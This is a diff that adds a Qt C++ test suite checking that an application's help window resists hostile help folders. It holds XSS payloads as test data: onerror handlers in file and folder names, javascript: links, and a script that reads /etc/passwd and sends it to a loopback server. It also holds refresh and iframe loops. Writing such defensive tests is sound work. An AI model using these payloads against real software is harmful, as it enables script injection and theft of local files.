@@ -1,0 +1,192 @@
+// Help folders made to attack the help window: names and pages that try to run script, read files,
+// reach the network, open outside programs or loop. Each must run nothing, read nothing, open
+// nothing, and leave the window answering on the page it was sent to.
+
+#include <QDesktopServices>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QTreeWidget>
+#include <QtTest>
+
+#include "support_help.h"
+
+using namespace helptest;
+using help::HelpWindow;
+
+namespace {
+
+// Stands in for the desktop's URL handlers.
+class Recorder : public QObject {
+    Q_OBJECT
+public:
+    QList<QUrl> urls;
+public slots:
+    void open(const QUrl& url) { urls << url; }
+};
+
+// What a page's script does when it runs: a mark in the title that the test reads.
+const char* kRun = "document.title='ran'";
+
+} // namespace
+
+class HostileTest : public QObject {
+    Q_OBJECT
+private slots:
+    void initTestCase()
+    {
+        for (const char* scheme : {"http", "https", "file", "mailto"})
+            QDesktopServices::setUrlHandler(scheme, &browser_, "open");
+        QVERIFY(server_.listen(QHostAddress::LocalHost));
+        connect(&server_, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket* s = server_.nextPendingConnection()) {
+                ++connections_;
+                s->deleteLater();
+            }
+        });
+    }
+    void init()
+    {
+        wd_ = std::make_unique<WorkDir>();
+        browser_.urls.clear();
+        connections_ = 0;
+    }
+
+    void hostile_folders_data();
+    void hostile_folders();
+    void pictures_of_the_help_folder_still_show();
+
+private:
+    QString web(const QString& path) const
+    {
+        return QStringLiteral("http://127.0.0.1:%1/%2").arg(server_.serverPort()).arg(path);
+    }
+
+    std::unique_ptr<WorkDir> wd_;
+    Recorder browser_;
+    QTcpServer server_;
+    int connections_ = 0;
+};
+
+void HostileTest::hostile_folders_data()
+{
+    // Pages as "category/file" and their text; "@" in a text stands for the loopback server,
+    // "~" for the working directory (outside the help folder). The action: "open:<title>",
+    // "search:<words>", "category:<name>" or "click:<element id>" on the opened page.
+    QTest::addColumn<QStringList>("files");
+    QTest::addColumn<QStringList>("texts");
+    QTest::addColumn<QString>("action");
+    QTest::addColumn<QString>("shown"); // text the page must show as text, "" for no check
+
+    const QString img = QStringLiteral("<img src=x onerror=\"%1\">").arg(kRun);
+    QTest::newRow("folder name on the category page")
+        << QStringList{"1 A/a.html", "C" + img + "/"} << QStringList{"x", ""} << "category:C" + img << "C" + img;
+    QTest::newRow("file name on the result page")
+        << QStringList{"1 A/a.html", "1 A/T" + img + ".html"} << QStringList{"x", "findme"} << "search:findme"
+        << "T" + img;
+    QTest::newRow("file name on the error page") // "!" stands for bytes that are no UTF-8
+        << QStringList{"1 A/a.html", "1 A/X" + img + ".html"} << QStringList{"x", "!"} << "open:X" + img << "X" + img;
+    QTest::newRow("tag left open at the end of a page")
+        << QStringList{"1 A/a.html"} << QStringList{QString("findme <img src=x onerror=\"%1\"").arg(kRun)}
+        << "search:findme" << "";
+    QTest::newRow("markup written as text in a page")
+        << QStringList{"1 A/a.html"} << QStringList{QString("findme &lt;img src=x onerror=\"%1\"&gt;").arg(kRun)}
+        << "search:findme" << QString("<img src=x onerror=\"%1\">").arg(kRun);
+    QTest::newRow("script that reads a local file and sends it out")
+        << QStringList{"1 A/a.html"}
+        << QStringList{QString("<script>%1; fetch('file:///etc/passwd').then(r => r.text()).then(t => "
+                               "{ location.href = '@leak?' + encodeURIComponent(t); });</script>x").arg(kRun)}
+        << "open:a" << "";
+    QTest::newRow("script that clicks a web link")
+        << QStringList{"1 A/a.html"}
+        << QStringList{QString("<a id=w href=\"@clicked\">w</a><script>%1; document.getElementById('w').click();</script>").arg(kRun)}
+        << "open:a" << "";
+    QTest::newRow("frame of its own page")
+        << QStringList{"1 A/a.html"} << QStringList{"<p>self</p><iframe src=\"a.html\"></iframe>"} << "open:a" << "";
+    QTest::newRow("web frame")
+        << QStringList{"1 A/a.html"} << QStringList{"<iframe src=\"@frame\"></iframe>"} << "open:a" << "";
+    QTest::newRow("refresh to the web")
+        << QStringList{"1 A/a.html"} << QStringList{"<meta http-equiv=\"refresh\" content=\"0;url=@refresh\">x"}
+        << "open:a" << "";
+    QTest::newRow("refresh to its own page")
+        << QStringList{"1 A/a.html"} << QStringList{"<meta http-equiv=\"refresh\" content=\"0;url=a.html\">x"}
+        << "open:a" << "";
+    QTest::newRow("script link")
+        << QStringList{"1 A/a.html"} << QStringList{QString("<a id=j href=\"javascript:void(%1)\">j</a>").arg(kRun)}
+        << "click:j" << "";
+    QTest::newRow("pictures and styles from the web")
+        << QStringList{"1 A/a.html"} << QStringList{"<link rel=stylesheet href=\"@s.css\"><img src=\"@p.png\">x"}
+        << "open:a" << "";
+    QTest::newRow("picture from outside the help folder")
+        << QStringList{"1 A/a.html"} << QStringList{"<img id=o src=\"file://~/outside.png\">x"} << "open:a" << "";
+}
+
+void HostileTest::hostile_folders()
+{
+    QFETCH(QStringList, files);
+    QFETCH(QStringList, texts);
+    QFETCH(QString, action);
+    QFETCH(QString, shown);
+    const QString server = web(QString());
+    for (qsizetype i = 0; i < files.size(); ++i) {
+        const QString path = help::HELP_DIR + "/" + files[i];
+        if (path.endsWith('/')) {
+            QVERIFY(QDir().mkpath(path));
+            continue;
+        }
+        QString text = texts[i];
+        text.replace("@", server).replace("~", QDir::currentPath());
+        write_file(path, text == "!" ? QByteArray("\xff\xfe<p>") : text.toUtf8()); // as written: a page may well end inside a tag
+    }
+    write_file("outside.png", QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=="));
+
+    HelpWindow w;
+    w.show();
+    QVERIFY(wait_load(w.content_browser, [] {}));
+    const QString verb = action.section(':', 0, 0);
+    const QString arg = action.section(':', 1);
+    if (verb == "open") {
+        QVERIFY(wait_load(w.content_browser, [&] { w.load_html_file_and_select_tree(path_of(w, arg)); }));
+    } else if (verb == "search") {
+        QVERIFY(wait_load(w.content_browser, [&] { w.search_content(arg); }));
+    } else if (verb == "category") {
+        const QList<QTreeWidgetItem*> items = w.tree_widget->findItems(arg, Qt::MatchExactly);
+        QCOMPARE(items.size(), 1);
+        QVERIFY(wait_load(w.content_browser, [&] { w.on_tree_item_clicked(items[0], 0); }));
+    } else if (verb == "click") {
+        js(w.content_browser, "document.getElementById('" + arg + "').click(); true");
+    }
+    const QStringList history = w.navigation_history;
+    const QString current = w.current_path();
+    // Give refreshes, frames and handlers time to do what they would.
+    QSignalSpy loads(w.content_browser, &QWebEngineView::loadFinished);
+    QTest::qWait(1500);
+
+    QVERIFY2(js(w.content_browser, "document.title").toString() != "ran", "a script ran");
+    QCOMPARE(browser_.urls, QList<QUrl>());
+    QCOMPARE(connections_, 0);
+    QCOMPARE(w.navigation_history, history);
+    QCOMPARE(w.current_path(), current);
+    QVERIFY2(loads.count() <= 1, qPrintable(QString::number(loads.count()) + " loads"));
+    QCOMPARE(js(w.content_browser, "Array.from(document.images).filter(i => i.naturalWidth > 0).length").toInt(), 0);
+    if (!shown.isEmpty())
+        QVERIFY2(body_text(w.content_browser).contains(shown), qPrintable(body_text(w.content_browser)));
+    // Still answering: a search goes through at once.
+    QVERIFY(wait_load(w.content_browser, [&] { w.search_content("zzz"); }));
+}
+
+void HostileTest::pictures_of_the_help_folder_still_show()
+{
+    const QByteArray png = QByteArray::fromBase64(
+        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==");
+    make_help({{"1 A/a.html", page("<img id=p src=\"pic.png\"><img id=e src=\"../Equations/f.png\">")},
+               {"1 A/pic.png", png},
+               {"Equations/f.png", png}});
+    HelpWindow w;
+    w.show();
+    QVERIFY(wait_load(w.content_browser, [] {}));
+    QVERIFY(QTest::qWaitFor([&] { return js(w.content_browser, "document.getElementById('p').naturalWidth").toInt() == 1; }, 5000));
+    QCOMPARE(js(w.content_browser, "document.getElementById('e').naturalWidth").toInt(), 1);
+}
+
+HELP_TEST_MAIN(HostileTest)
+#include "test_hostile.moc"
